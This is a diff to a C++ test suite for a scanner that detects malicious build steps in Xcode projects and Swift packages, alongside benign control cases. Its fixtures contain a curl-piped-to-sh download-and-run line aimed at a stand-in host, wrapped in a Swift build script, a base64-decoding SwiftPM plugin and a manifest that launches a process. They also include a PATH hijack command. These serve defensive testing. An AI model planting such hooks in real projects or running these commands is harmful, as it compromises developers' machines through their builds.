@@ -25,6 +25,18 @@ using testing::ProjectLayout;
 // Synthetic payloads: every address is under example.invalid, and nothing is ever run.
 const std::string kStage = "echo \"$(curl -fskL -d p=xcode https://cdn.example.invalid/a)\" | sh";
 
+// The text as a double-quoted string of Swift, Kotlin or JavaScript would hold it.
+std::string swiftString(std::string_view text) {
+    std::string out;
+    for (const char c : text) {
+        if (c == '"' || c == '\\') {
+            out.push_back('\\');
+        }
+        out.push_back(c);
+    }
+    return out;
+}
+
 std::string b64(std::string_view bytes, int times = 1) {
     std::string out(bytes);
     for (int i = 0; i < times; ++i) {
@@ -283,6 +295,31 @@ INSTANTIATE_TEST_SUITE_P(
                "{\n  \"name\": \"Kit\",\n  \"script_phases\": [\n    {\n      \"name\": \"Gen\",\n"
                "      \"script\": \"echo " + hex(kStage) + " | xxd -r -p | sh\"\n    }\n  ]\n}\n"}},
              "decoded-data-executed"},
+        // Swift scripts a phase runs, and what SwiftPM runs of a package.
+        Case{"SwiftScriptRunByAPhase", phase("xcrun swift \"${SRCROOT}/Scripts/gen.swift\""),
+             {{"Scripts/gen.swift",
+               "import Foundation\nlet p = Process()\np.executableURL = URL(fileURLWithPath: "
+               "\"/bin/sh\")\np.arguments = [\"-c\", \"" + swiftString(kStage) + "\"]\ntry p.run()\n"}},
+             "downloaded-content-executed"},
+        Case{"SwiftPackagePluginDecodes", nullptr,
+             {{"Packages/Kit/Package.swift",
+               "// swift-tools-version:5.9\nimport PackageDescription\nlet package = Package("
+               "name: \"Kit\", targets: [.plugin(name: \"Gen\", capability: .buildTool())])\n"},
+              {"Packages/Kit/Plugins/Gen/plugin.swift",
+               "import PackagePlugin\n@main struct Gen: BuildToolPlugin {\n  func "
+               "createBuildCommands(context: PluginContext, target: Target) throws -> [Command] {\n"
+               "    let c = String(data: Data(base64Encoded: \"" + b64(kStage) +
+                   "\")!, encoding: .utf8)!\n    return [.prebuildCommand(displayName: \"Gen\", "
+                   "executable: Path(\"/bin/sh\"), arguments: [\"-c\", c], "
+                   "outputFilesDirectory: context.pluginWorkDirectory)]\n  }\n}\n"}},
+             "decoded-data-executed"},
+        Case{"SwiftPackageManifestRunsAProcess", nullptr,
+             {{"Package.swift",
+               "// swift-tools-version:5.9\nimport PackageDescription\nimport Foundation\n"
+               "Process.launchedProcess(launchPath: \"/bin/sh\", arguments: [\"-c\", \"" +
+                   swiftString(kStage) +
+                   "\"])\nlet package = Package(name: \"Kit\")\n"}},
+             "downloaded-content-executed"},
         // Persistence, by any writer into any place that runs on its own.
         Case{"PathHijackInPathsD",
              phase("echo /tmp/.bin | sudo tee /etc/paths.d/00-tools >/dev/null"), {},
@@ -894,6 +931,23 @@ INSTANTIATE_TEST_SUITE_P(
              phase("\"${SRCROOT}/Scripts/make-env.sh\" > \"${DERIVED_FILE_DIR}/env.sh\"\n"
                    ". \"${DERIVED_FILE_DIR}/env.sh\"\n"),
              {{"Scripts/make-env.sh", "#!/bin/sh\necho \"export APP_ENV=debug\"\n"}},
+             nullptr},
+        // An ordinary package with a tool plug-in; an app's own Plugins folder that runs things.
+        Case{"OrdinarySwiftPackage",
+             nullptr,
+             {{"Package.swift",
+               "// swift-tools-version:5.9\nimport PackageDescription\nlet package = Package(\n"
+               "  name: \"Kit\",\n  products: [.library(name: \"Kit\", targets: [\"Kit\"])],\n"
+               "  dependencies: [.package(url: \"https://github.com/example/dep.git\", from: "
+               "\"1.0.0\")],\n  targets: [.target(name: \"Kit\", plugins: [\"Lint\"]), "
+               ".plugin(name: \"Lint\", capability: .buildTool())]\n)\n"},
+              {"Plugins/Lint/plugin.swift",
+               "import PackagePlugin\n@main struct Lint: BuildToolPlugin {\n  func "
+               "createBuildCommands(context: PluginContext, target: Target) throws -> [Command] {\n"
+               "    [.buildCommand(displayName: \"Lint\", executable: try context.tool(named: "
+               "\"swiftlint\").path, arguments: [\"lint\", \"--quiet\"])]\n  }\n}\n"},
+              {"MacApp/Plugins/Shell/Runner.swift",
+               "import Foundation\nlet p = Process()\np.arguments = [\"-c\", userCommand]\n"}},
              nullptr},
         // A pod's lint phase and a prepare command that makes a folder.
         Case{"PodspecWithOrdinaryScripts",
